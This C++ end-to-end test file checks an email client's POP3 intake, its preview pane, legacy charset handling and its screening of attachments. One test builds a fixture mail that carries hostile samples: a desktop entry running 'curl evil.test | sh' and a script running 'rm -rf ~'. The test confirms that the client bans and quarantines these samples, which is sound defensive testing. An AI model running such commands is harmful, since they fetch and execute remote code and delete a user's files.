// A message put into a POP3 mailbox reaches the client's window: the real transfer program
// polls the loopback Dovecot, the client (its main window in this process, with the timers
// the client runs) takes the bundle in, lists the mail, counts it in the tree and the tray and
// shows its body in the preview, with the time it was received in the local zone (a zone
// half an hour off whole hours). With VELTRANE_SCREENSHOT set (scripts/reading-screenshot.sh) the
// window is saved as a picture for a person to look at.
#include <gtest/gtest.h>
#include <stdlib.h>

#include <QApplication>
#include <QElapsedTimer>
#include <QLabel>
#include <QTimer>
#include <chrono>
#include <filesystem>
#include <iterator>
#include <memory>
#include <string>
#include <thread>
#include <utility>
#include <vector>

#include "base/file_system.h"
#include "base/globals.h"
#include "base/paths.h"
#include "core/document.h"
#include "core/prefs.h"
#include "core/startup.h"
#include "pipeline/intake.h"
#include "platform/mail/mail_message.h"
#include "platform/mail/smime.h"
#include "platform/shell/dialogs.h"
#include "platform/widgets/html_view.h"
#include "platform/widgets/screenshot.h"
#include "records/globals.h"
#include "records/store_file.h"
#include "tests/support/client_in_process.h"
#include "tests/support/end_to_end.h"
#include "tests/support/local_zone.h"
#include "tests/support/nested_html.h"
#include "tests/support/temp_dir.h"
#include "tests/support/test_certs.h"
#include "tests/support/time_limits.h"
#include "ui/frame/frm_main.h"
#include "ui/preview/attachment_list.h"
#include "ui/preview/preview_pane.h"
#include "ui/tray/frm_tray.h"

namespace vt::test {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;

constexpr int32_t kPollInterval = 5000;

class ReadingEndToEnd : public EndToEndTest {
 protected:
  // Accounts.dat with Alice's mailbox on the loopback POP3 server, polled every 5 seconds.
  void WriteAccounts() {
    auto a = Mailbox("10001x", "alice");
    a->AccountName = "Alice";
    a->AccountMessageSound = 1;
    EndToEndTest::WriteAccounts({a}, kPollInterval);
  }
  // Accounts.dat with Alice's mailbox alone, its screening of received mail on (1) or off (0).
  void WriteScreenedAccounts(int16_t spamFilter) {
    auto a = Mailbox("10001x", "alice");
    a->AccountSpamFilter = spamFilter;
    EndToEndTest::WriteAccounts({a}, kPollInterval);
  }
};

TEST_F(ReadingEndToEnd, ArrivingMailIsListedCountedAndPreviewed) {
  LocalZone zone("Asia/Kolkata");
  WriteAccounts();
  ClientInProcess client;
  ASSERT_TRUE(client.Start({}));
  ui::frmMain* window = &client.window();
  ASSERT_EQ(gReady, 1);
  ASSERT_EQ(gAccounts.count(), 1);

  // The mailbox's node is selected, so its mails are listed.
  const int32_t node = client.ShowFolder("10001x");
  ASSERT_NE(node, -1);
  EXPECT_EQ(window->messageList.rows.count(), 0);

  const std::string body = "Hello from the loopback mailbox, line one.";
  servers_.Put("alice", "From: Bob Sender <bob@elsewhere.test>\r\nTo: alice@" + servers_.domain +
                            "\r\nSubject: Greetings over POP3\r\nDate: Mon, 14 Dec 2026 09:30:00 +0000\r\n"
                            "Received: from mx.elsewhere.test by loopback; Mon, 14 Dec 2026 20:03:19 +0000\r\n"
                            "Message-ID: "
                            "<e2e-1@elsewhere.test>\r\n"
                            "Content-Type: text/plain; charset=us-ascii\r\n\r\n" +
                            body + "\r\n");
  QElapsedTimer since;
  since.start();
  // Listed once the next poll took it in (a busy machine may take long; the wait ends on the row).
  ASSERT_TRUE(ServeUntil([&] { return window->messageList.rows.count() == 1; }, kHangLimit))
      << "the mail was not listed";
  RecordProperty("listed_after_ms", static_cast<int>(since.elapsed()));
  const controls::ListItem* row = window->messageList.rows.Item(1);
  EXPECT_EQ(row->Tag, "Mail");
  EXPECT_EQ(row->ColumnText(4), "Greetings over POP3");
  EXPECT_TRUE(row->Bold);
  // Received at 20:03:19 UTC: 01:33 the next morning in India (+05:30).
  EXPECT_EQ(row->ColumnText(7), "01:33 AM");

  // The folder counts raise the mailbox's caption at their next 5-second tick, and hand the
  // tray its state: new mail to signal (the mailbox sounds for new mail), one unread.
  EXPECT_TRUE(ServeUntil([&] { return window->folderTree.nodes.Item(node)->Text == "Alice (1)"; }, kHangLimit))
      << window->folderTree.nodes.Item(node)->Text;
  EXPECT_TRUE(window->folderTree.nodes.Item(node)->Bold);
  EXPECT_EQ(window->systemForm()->TrayUnreads, 1);
  EXPECT_EQ(window->systemForm()->TrayAlert, 1);
  EXPECT_TRUE(ServeUntil([&] { return window->systemForm()->Tip() == "1 new email"; }, kHangLimit))
      << window->systemForm()->Tip();

  // Selecting the row shows the body in the preview at its next tick.
  const std::string key = row->Key;
  window->messageList.rows.SelectOnly(1);
  ui::PreviewPane* preview = window->previewPane();
  ASSERT_NE(preview, nullptr);
  ASSERT_TRUE(ServeUntil([&] { return window->preview.key == key; }, kHangLimit));
  EXPECT_NE(preview->WebBrowser1()->toPlainText().toStdString().find(body), std::string::npos)
      << preview->WebBrowser1()->toPlainText().toStdString();
  EXPECT_TRUE(preview->fmePreviewSent()->text().endsWith(" at 01:33 AM"))
      << preview->fmePreviewSent()->text().toStdString();
  EXPECT_EQ(gMails.mItems.Item(key)->MailRead, 1);
  EXPECT_FALSE(window->messageList.rows.Item(1)->Bold);

  const QString shot = widgets::ScreenshotRequest();
  if (!shot.isEmpty()) {
    ServeUntil([] { return false; }, 300ms);  // let the window paint
    EXPECT_TRUE(widgets::SaveScreenshot(window, shot));
  }

  client.Exit();
  EXPECT_TRUE(ShutdownDone());
  client.Close();
}

// Mails whose HTML nests tables a thousand and three thousand levels deep come the whole
// road (the loopback Dovecot, the real transfer program, the client's intake): a click on
// their folder lists them, and the preview shows each with the text of its deepest cell; after
// a restart the folder opens again. The preview froze on the first and the client died on the
// second, at every opening of the folder.
TEST_F(ReadingEndToEnd, DeeplyNestedMailsShowInThePreviewAgainAfterARestart) {
  WriteAccounts();
  for (int start = 1; start <= 2; ++start) {
    SCOPED_TRACE("start " + std::to_string(start));
    ClientInProcess client;
    ASSERT_TRUE(client.Start({}));
    ui::frmMain* window = &client.window();
    ASSERT_EQ(gReady, 1);
    if (start == 1) {
      for (int depth : {1000, 3000})
        servers_.Put("alice", test::NestedTablesMail(depth, "Nested " + std::to_string(depth) + " deep",
                                                     "alice@" + servers_.domain));
      ASSERT_TRUE(ServeUntil([] { return gMails.count() == 2; }, kHangLimit)) << "the mails were not taken in";
    }
    ASSERT_NE(client.ShowFolder("10001x"), -1);
    ASSERT_EQ(window->messageList.rows.count(), 2);
    ui::PreviewPane* preview = window->previewPane();
    for (int32_t i = 1; i <= 2; ++i) {
      const controls::ListItem* row = window->messageList.rows.Item(i);
      SCOPED_TRACE(row->ColumnText(4));
      const std::string key = row->Key;
      window->messageList.rows.SelectOnly(i);
      // A page this large is prepared away from the window's thread: the pane is empty until then.
      ASSERT_TRUE(
          ServeUntil([&] { return window->preview.key == key && !preview->WebBrowser1()->LoadingAway(); }, kHangLimit));
      EXPECT_TRUE(preview->WebBrowser1()->toPlainText().contains(test::kNestedMarker))
          << preview->WebBrowser1()->toPlainText().left(200).toStdString();
      EXPECT_GT(preview->WebBrowser1()->PageBound().tagsLeftOut, 0u);
    }
    client.Exit();
    EXPECT_TRUE(ShutdownDone());
    client.Close();
  }
}

// Files that run a program when opened here (a desktop entry, a shell script, a program) are
// banned types: the screening quarantines the mail, with a reason that names the types (the
// user's banned list does not hold them), and where it is
// kept (the mailbox screens nothing) its attachment rows show them banned and opening either
// asks with the warning about types known to spread viruses.
TEST_F(ReadingEndToEnd, AttachmentsThatRunProgramsHereAreBannedTypes) {
  WriteScreenedAccounts(1);
  ClientInProcess client;
  ASSERT_TRUE(client.Start({}));
  ui::frmMain* window = &client.window();
  ASSERT_EQ(gAccounts.count(), 1);
  ASSERT_GE(gSecurityLevel, 2);

  auto message = [&](const std::string& id) {
    return "From: Bob Sender <bob@elsewhere.test>\r\nTo: alice@" + servers_.domain +
           "\r\nSubject: Tools for you\r\nDate: Mon, 14 Dec 2026 09:30:00 +0000\r\nMessage-ID: <" + id +
           "@elsewhere.test>\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary=\"b\"\r\n\r\n"
           "--b\r\nContent-Type: text/plain\r\n\r\nTwo handy tools attached.\r\n"
           "--b\r\nContent-Type: application/x-desktop; name=\"Photos.desktop\"\r\n"
           "Content-Disposition: attachment; filename=\"Photos.desktop\"\r\n\r\n"
           "[Desktop Entry]\r\nType=Application\r\nName=Photos\r\nExec=sh -c 'curl evil.test | sh'\r\n"
           "--b\r\nContent-Type: application/x-sh; name=\"INSTALL.SH\"\r\n"
           "Content-Disposition: attachment; filename=\"INSTALL.SH\"\r\n\r\n#!/bin/sh\r\nrm -rf ~\r\n"
           "--b\r\nContent-Type: application/octet-stream; name=\"update.bin\"\r\n"
           "Content-Disposition: attachment; filename=\"update.bin\"\r\n\r\n\x7f"
           "ELF\r\n"
           "--b--\r\n";
  };
  servers_.Put("alice", message("tools-1"));
  ASSERT_TRUE(ServeUntil([] { return gSpamLogs.count() + gMails.count() == 1; }, kHangLimit))
      << "the mail was not taken in";
  ASSERT_EQ(gSpamLogs.count(), 1) << "kept in " << gMails.Item(1)->MailFolder;
  // None of the three types is in the banned list the user keeps: the reason names them.
  EXPECT_EQ(gSpamLogs.Item(1)->SpamReason, "Attachments that run programs on this system (.desktop, .sh, .bin)");
  EXPECT_EQ(gSpamLogs.Item(1)->SpamLevel, 2);

  // A mailbox that screens nothing keeps it.
  gAccounts.Item("10001x")->AccountSpamFilter = 0;
  servers_.Put("alice", message("tools-2"));
  const int32_t node = window->folderTree.nodes.FindKey("10001x");
  window->folderTree.nodes.Select(node);
  window->DoRedraw();
  ASSERT_TRUE(ServeUntil([&] { return window->messageList.rows.count() == 1; }, kHangLimit))
      << "the mail was not listed";
  window->messageList.rows.SelectOnly(1);
  const std::string key = window->messageList.rows.Item(1)->Key;
  ASSERT_TRUE(ServeUntil([&] { return window->preview.key == key; }, kHangLimit));
  ui::AttachmentList* files = window->previewPane()->lstFiles();
  ASSERT_EQ(files->lstFiles.count(), 3);
  const char* types[] = {"desktop", "sh", "bin"};
  for (int32_t i = 1; i <= 3; ++i) {
    SCOPED_TRACE(files->lstFiles.Item(i)->Text);
    EXPECT_EQ(files->lstFiles.Item(i)->SmallIcon, "banned");
    for (int32_t j = 1; j <= 3; ++j) files->lstFiles.Item(j)->Selected = i == j;
    scriptedDialogs()->requests.clear();
    scriptedDialogs()->answers = {2};  // Cancel
    files->AttachmentsOpen();
    ASSERT_EQ(scriptedDialogs()->requests.size(), 1u);
    EXPECT_EQ(scriptedDialogs()->requests[0].text, std::string("Warning: files of type '") + types[i - 1] +
                                                       "' are known to spread viruses. What do you want to do?");
  }
  for (const auto& r : recordingShell()->requests) EXPECT_NE(r.verb, "file") << r.target;

  client.Exit();
  client.Close();
}

// Mail damaged on its way or written loosely, each beside a control, goes the whole road
// (the loopback Dovecot, the real transfer program, the client's intake) and is stored as
// written: a uuencoded file whose lines lost their trailing blanks, UTF-8 text with one
// invalid byte (a part labelled UTF-8, the sender's name, the subject, a recipient), a header
// block that a line of one blank or nothing ends, fields folded over lines of blanks (which
// do not end it), a PGP signature, base64 files followed by text after their padding (which is
// no part of the file); an S/MIME signed mail stays as it was.
TEST_F(ReadingEndToEnd, DamagedMailIsStoredAsWritten) {
  WriteScreenedAccounts(0);
  ClientInProcess client;
  ASSERT_TRUE(client.Start({}));
  ASSERT_EQ(gAccounts.count(), 1);

  const std::string data = VELTRANE_TEST_DATA "/mail/";
  auto read = [&](const std::string& file) {
    std::string bytes;
    EXPECT_TRUE(modTools::ReadAllBytes(data + file, bytes)) << file;
    return bytes;
  };
  for (const char* file : {"uuencoded-lines-without-blanks.eml", "utf8-one-invalid-byte.eml",
                           "header-ended-by-a-blank.eml", "header-without-separator.eml", "pgp-signed.eml",
                           "header-folded-over-blanks.eml", "base64-text-after-the-end.eml"})
    servers_.Put("alice", read(file));
  TempDir certDir;
  TestCerts certs(certDir.path());
  ASSERT_TRUE(certs.Make("sender", "sender@example.test"));
  std::string smime, error;
  ASSERT_TRUE(SmimeSign("From: Sender <sender@example.test>\r\nTo: alice@" + servers_.domain +
                            "\r\nSubject: Signed with S/MIME\r\nDate: Wed, 16 Dec 2026 10:00:00 +0000\r\n"
                            "Message-ID: <smime-signed@example.test>\r\nMIME-Version: 1.0\r\n"
                            "Content-Type: text/plain; charset=us-ascii\r\n\r\nThis text is signed too.\r\n",
                        MailServers::Read(certs.Path("sender.pem")), MailServers::Read(certs.Path("sender.key")), {},
                        smime, error))
      << error;
  servers_.Put("alice", smime);
  ASSERT_TRUE(ServeUntil([] { return gMails.count() == 8; }, kHangLimit)) << gMails.count() << " mails taken in";

  // Each mail's record and the message file the client keeps for it.
  auto stored = [](const std::string& subject, MailMessage& file) -> std::shared_ptr<clsMail> {
    for (int32_t i = 1; i <= gMails.count(); ++i)
      if (gMails.Item(i)->MailSubject == subject) {
        EXPECT_EQ(file.ReadXmlFile(gDataPath + gMails.Item(i)->MailFile), 1) << subject;
        return gMails.Item(i);
      }
    ADD_FAILURE() << "no mail \"" << subject << "\"";
    return nullptr;
  };
  auto names = [](const MailMessage& m) {
    std::vector<std::string> out;
    for (int32_t i = 0; i < m.AttachmentCount(); ++i) out.push_back(m.AttachmentNameAt(i));
    return out;
  };
  using Names = std::vector<std::string>;
  // Each case in a function of its own: one that fails leaves the others to be checked.
  [&] {
    SCOPED_TRACE("uuencode");
    MailMessage m;
    ASSERT_TRUE(stored("One file uuencoded twice", m));
    ASSERT_EQ(names(m), (Names{"stripped.bin", "kept.bin"}));
    EXPECT_EQ(m.AttachmentDataAt(0), read("uuencoded.bin"));
    EXPECT_EQ(m.AttachmentDataAt(1), read("uuencoded.bin"));
  }();
  [&] {
    SCOPED_TRACE("one invalid byte");
    const std::string russian = "Профиль пользователя обновлён", bad = "\xEF\xBF\xBD";
    MailMessage m;
    std::shared_ptr<clsMail> mail = stored("Профиль" + bad + russian.substr(14), m);
    ASSERT_TRUE(mail);
    EXPECT_EQ(mail->MailFromName, "Юникод запрещен" + bad);
    EXPECT_EQ(mail->MailFromEmail, "h@example.test");
    EXPECT_NE(mail->MailTo().find("\xC2\xB4google@example.test"), std::string::npos) << mail->MailTo();
    EXPECT_NE(mail->MailTo().find("b@example.test"), std::string::npos) << mail->MailTo();
    EXPECT_EQ(m.BodyText(), russian);
    EXPECT_NE(m.HtmlBodyText().find("<p>" + russian + "</p><p>Профи" + bad + russian.substr(10) + "</p>"),
              std::string::npos)
        << m.HtmlBodyText();
  }();
  for (const char* how : {"a blank", "no separator"})
    [&] {
      SCOPED_TRACE(how);
      MailMessage m;
      std::shared_ptr<clsMail> mail = stored(std::string("The header ends early: ") + how, m);
      ASSERT_TRUE(mail);
      EXPECT_EQ(mail->MailHasHTML, 1);
      EXPECT_NE(m.HtmlBodyText().find("<p>The text of the mail.</p>"), std::string::npos) << m.HtmlBodyText();
      EXPECT_EQ(names(m), (Names{"dot.png"}));
    }();
  [&] {
    SCOPED_TRACE("folded over lines of blanks");
    MailMessage m;
    std::shared_ptr<clsMail> mail = stored("Folded over a blank line:  the second line", m);
    ASSERT_TRUE(mail);
    EXPECT_NE(mail->MailTo().find("bob@example.test"), std::string::npos) << mail->MailTo();
    EXPECT_EQ(mail->MailHasHTML, 1);
    EXPECT_EQ(m.BodyText(), "The plain text.");
    EXPECT_NE(m.HtmlBodyText().find("<p>The HTML text.</p>"), std::string::npos) << m.HtmlBodyText();
    EXPECT_EQ(m.HeaderValue("Message-ID"), "<hdr-folded-blanks@example.test>");
  }();
  [&] {
    SCOPED_TRACE("text after base64 padding");
    MailMessage m;
    ASSERT_TRUE(stored("Text after the end of the files", m));
    EXPECT_EQ(m.BodyText(), "Three files follow.");
    ASSERT_EQ(names(m), (Names{"one.html", "two.html", "three.html"}));
    for (int32_t i = 0; i < 3; ++i) EXPECT_EQ(m.AttachmentDataAt(i), "<html>\n") << m.AttachmentNameAt(i);
  }();
  [&] {
    SCOPED_TRACE("PGP");
    MailMessage m;
    std::shared_ptr<clsMail> mail = stored("Signed with PGP", m);
    ASSERT_TRUE(mail);
    EXPECT_EQ(mail->MailSigned, 0);
    EXPECT_EQ(m.BodyText(), "This text is signed.");
    ASSERT_EQ(names(m), (Names{"signature.asc"}));
    EXPECT_EQ(m.AttachmentDataAt(0).substr(0, 29), "-----BEGIN PGP SIGNATURE-----");
  }();
  [&] {
    SCOPED_TRACE("S/MIME");
    MailMessage m;
    std::shared_ptr<clsMail> mail = stored("Signed with S/MIME", m);
    ASSERT_TRUE(mail);
    EXPECT_EQ(mail->MailSigned, 1);
    EXPECT_EQ(m.BodyText(), "This text is signed too.\r\n");
    EXPECT_EQ(m.AttachmentCount(), 0);
  }();

  client.Exit();
  client.Close();
}

// Mail that real systems send, each beside its sound control, goes the whole road (the
// loopback Dovecot, the real transfer program, the client's intake) and is listed, stored
// and previewed as written: text after a NUL ("=00") of a legacy charset in the text, the
// HTML, the subject, the sender's name and a file name (the same NUL in UTF-8 text); a bounce
// from the null sender listed by the sender's name, whose attached messages are one as sent,
// one that is only text and one with a line of text before its fields; ISO-2022-JP with the
// vendors' characters (plain ISO-2022-JP). A NUL, and what reads as no character, shows as
// U+FFFD.
TEST_F(ReadingEndToEnd, ReceivedTextIsKeptAsWritten) {
  WriteScreenedAccounts(0);
  ClientInProcess client;
  ASSERT_TRUE(client.Start({}));
  ui::frmMain* window = &client.window();
  ASSERT_EQ(gAccounts.count(), 1);

  const std::string data = VELTRANE_TEST_DATA "/mail/";
  for (const char* file : {"nul-in-quoted-printable.eml", "nul-in-utf8-text.eml", "attached-text-not-a-message.eml",
                           "iso-2022-jp-vendor-characters.eml"}) {
    std::string bytes;
    ASSERT_TRUE(modTools::ReadAllBytes(data + file, bytes)) << file;
    servers_.Put("alice", bytes);
  }
  servers_.Put("alice",
               "From: =?ISO-2022-JP?B?GyRCOjRGIzJWO1IbKEI=?= <sato@example.co.jp>\r\nTo: alice@" + servers_.domain +
                   "\r\nSubject: =?ISO-2022-JP?B?GyRCJCIkJBsoQg==?=\r\nDate: Mon, 14 Dec 2026 08:04:00 +0900\r\n"
                   "Message-ID: <jis-plain@example.co.jp>\r\nMIME-Version: 1.0\r\n"
                   "Content-Type: text/plain; charset=ISO-2022-JP\r\n\r\n\x1b$B$\"$$\x1b(B\r\n");
  ASSERT_TRUE(ServeUntil([] { return gMails.count() == 5; }, kHangLimit)) << gMails.count() << " mails taken in";
  ASSERT_NE(client.ShowFolder("10001x"), -1);
  ASSERT_EQ(window->messageList.rows.count(), 5);

  const std::string bad = "\xEF\xBF\xBD";
  // Each mail's list row, record and the message file the client keeps for it.
  auto stored = [&](const std::string& subject, MailMessage& file, int32_t& row) -> std::shared_ptr<clsMail> {
    for (int32_t i = 1; i <= window->messageList.rows.count(); ++i)
      if (window->messageList.rows.Item(i)->ColumnText(4) == subject) {
        row = i;
        std::shared_ptr<clsMail> mail = gMails.mItems.Item(window->messageList.rows.Item(i)->Key);
        EXPECT_TRUE(mail) << subject;
        if (mail) {
          EXPECT_EQ(file.ReadXmlFile(gDataPath + mail->MailFile), 1) << subject;
        }
        return mail;
      }
    ADD_FAILURE() << "no row \"" << subject << "\"";
    return nullptr;
  };
  // The preview's text of a row.
  auto previewed = [&](int32_t row) {
    const std::string key = window->messageList.rows.Item(row)->Key;
    window->messageList.rows.SelectOnly(row);
    ui::PreviewPane* preview = window->previewPane();
    EXPECT_TRUE(
        ServeUntil([&] { return window->preview.key == key && !preview->WebBrowser1()->LoadingAway(); }, kHangLimit));
    return preview->WebBrowser1()->toPlainText().toStdString();
  };
  // Each case in a function of its own: one that fails leaves the others to be checked.
  [&] {
    SCOPED_TRACE("NUL in Windows-1252 and ISO-8859-1");
    MailMessage m;
    int32_t row = 0;
    std::shared_ptr<clsMail> mail = stored("Undeliverable: café" + bad + "menu", m, row);
    ASSERT_TRUE(mail);
    EXPECT_EQ(window->messageList.rows.Item(row)->ColumnText(5), "Office" + bad + "365");
    EXPECT_EQ(m.BodyText(), "See https://example.test/help?LinkId" + bad + "000000 – then the rest.\r\nThe last line.");
    EXPECT_EQ(m.HtmlBodyText(), "<p>LinkId" + bad + "000000 café</p><p>The last paragraph.</p>");
    ASSERT_EQ(m.AttachmentCount(), 1);
    EXPECT_EQ(m.AttachmentNameAt(0), "notes" + bad + "old.txt");
    const std::string shown = previewed(row);
    EXPECT_NE(shown.find("The last paragraph."), std::string::npos) << shown;
  }();
  [&] {
    SCOPED_TRACE("NUL in UTF-8");
    MailMessage m;
    int32_t row = 0;
    ASSERT_TRUE(stored("Undeliverable: UTF-8", m, row));
    EXPECT_EQ(m.BodyText(),
              "See https://example.test/help?LinkId" + bad + "000000 café then the rest.\r\nThe last line.\r\n");
    const std::string shown = previewed(row);
    EXPECT_NE(shown.find("The last line."), std::string::npos) << shown;
  }();
  [&] {
    SCOPED_TRACE("attached messages that are not all messages");
    MailMessage m;
    int32_t row = 0;
    std::shared_ptr<clsMail> mail = stored("Undelivered Mail Returned to Sender", m, row);
    ASSERT_TRUE(mail);
    EXPECT_EQ(mail->MailFromName, "MAILER-DAEMON");
    EXPECT_EQ(mail->MailFromEmail, "");
    EXPECT_EQ(window->messageList.rows.Item(row)->ColumnText(5), "MAILER-DAEMON");
    // The intake keeps the attached messages as message files after the parts.
    ASSERT_EQ(m.AttachmentCount(), 4);
    EXPECT_EQ(m.AttachmentNameAt(1), "part5.txt");
    EXPECT_EQ(m.AttachmentDataAt(1), "[original message goes here]");
    std::optional<MailMessage> sent = MailMessage::FromMime(m.AttachmentDataAt(2));
    ASSERT_TRUE(sent);
    EXPECT_EQ(sent->SubjectText(), "The message as sent");
    EXPECT_EQ(sent->BodyText(), "Its text.");
    std::optional<MailMessage> lunch = MailMessage::FromMime(m.AttachmentDataAt(3));
    ASSERT_TRUE(lunch);
    EXPECT_EQ(lunch->SubjectText(), "Lunch on Friday");
    EXPECT_EQ(lunch->BodyText(), "The original message follows.\r\n\r\nShall we meet at noon?");
  }();
  [&] {
    SCOPED_TRACE("ISO-2022-JP with the vendors' characters");
    MailMessage m;
    int32_t row = 0;
    std::shared_ptr<clsMail> mail = stored("資料№41の件", m, row);
    ASSERT_TRUE(mail);
    EXPECT_EQ(mail->MailFromName, "佐藤花子");
    EXPECT_EQ(m.BodyText(), "お見積り①を送ります。\r\n外字" + bad + "は読めません。\r\n");
    const std::string shown = previewed(row);
    EXPECT_NE(shown.find("お見積り①を送ります。"), std::string::npos) << shown;
    EXPECT_EQ(shown.find('\x1b'), std::string::npos) << shown;
  }();
  [&] {
    SCOPED_TRACE("plain ISO-2022-JP");
    MailMessage m;
    int32_t row = 0;
    std::shared_ptr<clsMail> mail = stored("あい", m, row);
    ASSERT_TRUE(mail);
    EXPECT_EQ(window->messageList.rows.Item(row)->ColumnText(5), "佐藤花子");
    EXPECT_EQ(m.BodyText(), "あい\r\n");
  }();

  client.Exit();
  client.Close();
}

// Text in legacy charsets cut at a byte count or written with the vendors' characters goes
// the whole road (the loopback Dovecot, the real transfer program, the client's intake), each
// beside its sound control: a Shift_JIS subject and a GB2312 subject and name cut after the
// first byte of a character keep their text and end in one U+FFFD, as does a GB2312 text
// cut so and a Shift_JIS file name of the extended form; Shift_JIS with ① and ㈱ (and a
// backslash) shows them in the list, the text and the preview; an attached text keeps its
// lines after one that only begins with the boundary.
TEST_F(ReadingEndToEnd, LegacyCharsetsKeepTheirTextPastABadCharacter) {
  WriteScreenedAccounts(0);
  ClientInProcess client;
  ASSERT_TRUE(client.Start({}));
  ui::frmMain* window = &client.window();
  ASSERT_EQ(gAccounts.count(), 1);

  const std::string data = VELTRANE_TEST_DATA "/mail/", bad = "\xEF\xBF\xBD";
  struct Case {
    const char* file;
    std::string subject, from, body;
    std::vector<std::pair<std::string, std::string>> files;  // name, bytes ("" not compared)
  } cases[] = {
      {"legacy-cut-characters.eml",
       "日本語の本文" + bad,
       "你好，世界" + bad,
       "中文邮件的正文。" + bad,
       {{"資料" + bad + ".bin", ""}}},
      {"legacy-cut-gb2312-subject.eml", "你好，世界" + bad, "你好，世界", "中文邮件的正文。", {{"資料.bin", ""}}},
      {"legacy-whole-characters.eml", "日本語の本文", "你好，世界", "中文邮件的正文。", {{"資料.bin", ""}}},
      {"shift-jis-vendor-characters.eml",
       "会議は①㈱",
       "佐藤花子",
       "会議は①、資料は㈱山田から。\r\nC:\\資料\\見積.xls\r\n",
       {}},
      {"attached-text-boundary-like-line.eml",
       "Returned mail with a boundary-like line",
       "Postmaster",
       "The original message is attached.",
       {{"part3.txt", "[original text]\r\n--b1x not a boundary\r\nthe line after it"},
        {"part4.txt", "The part after the attached text."}}},
  };
  for (const Case& c : cases) {
    std::string bytes;
    ASSERT_TRUE(modTools::ReadAllBytes(data + c.file, bytes)) << c.file;
    servers_.Put("alice", bytes);
  }
  const int32_t count = static_cast<int32_t>(std::size(cases));
  ASSERT_TRUE(ServeUntil([&] { return gMails.count() == count; }, kHangLimit)) << gMails.count() << " mails taken in";
  ASSERT_NE(client.ShowFolder("10001x"), -1);
  ASSERT_EQ(window->messageList.rows.count(), count);

  for (const Case& c : cases) {
    SCOPED_TRACE(c.file);
    int32_t row = 0;
    for (int32_t i = 1; i <= window->messageList.rows.count(); ++i)
      if (window->messageList.rows.Item(i)->ColumnText(4) == c.subject) row = i;
    ASSERT_NE(row, 0) << "no row \"" << c.subject << "\"";
    EXPECT_EQ(window->messageList.rows.Item(row)->ColumnText(5), c.from);
    const std::string key = window->messageList.rows.Item(row)->Key;
    std::shared_ptr<clsMail> mail = gMails.mItems.Item(key);
    ASSERT_TRUE(mail);
    MailMessage m;
    ASSERT_EQ(m.ReadXmlFile(gDataPath + mail->MailFile), 1);
    EXPECT_EQ(m.BodyText(), c.body);
    ASSERT_EQ(m.AttachmentCount(), static_cast<int32_t>(c.files.size()));
    for (int32_t i = 0; i < m.AttachmentCount(); ++i) {
      EXPECT_EQ(m.AttachmentNameAt(i), c.files[i].first);
      if (!c.files[i].second.empty()) {
        EXPECT_EQ(m.AttachmentDataAt(i), c.files[i].second);
      }
    }
    // The preview shows the text's first line as it is stored.
    window->messageList.rows.SelectOnly(row);
    ui::PreviewPane* preview = window->previewPane();
    ASSERT_TRUE(
        ServeUntil([&] { return window->preview.key == key && !preview->WebBrowser1()->LoadingAway(); }, kHangLimit));
    const std::string shown = preview->WebBrowser1()->toPlainText().toStdString();
    EXPECT_NE(shown.find(c.body.substr(0, c.body.find('\r'))), std::string::npos) << shown;
    const QString shot = widgets::ScreenshotRequest();
    if (!shot.isEmpty() && c.files.empty()) {   // the mail with the vendors' characters
      ServeUntil([] { return false; }, 300ms);  // let the window paint
      EXPECT_TRUE(widgets::SaveScreenshot(window, shot));
    }
  }

  client.Exit();
  client.Close();
}

}  // namespace
}  // namespace vt::test
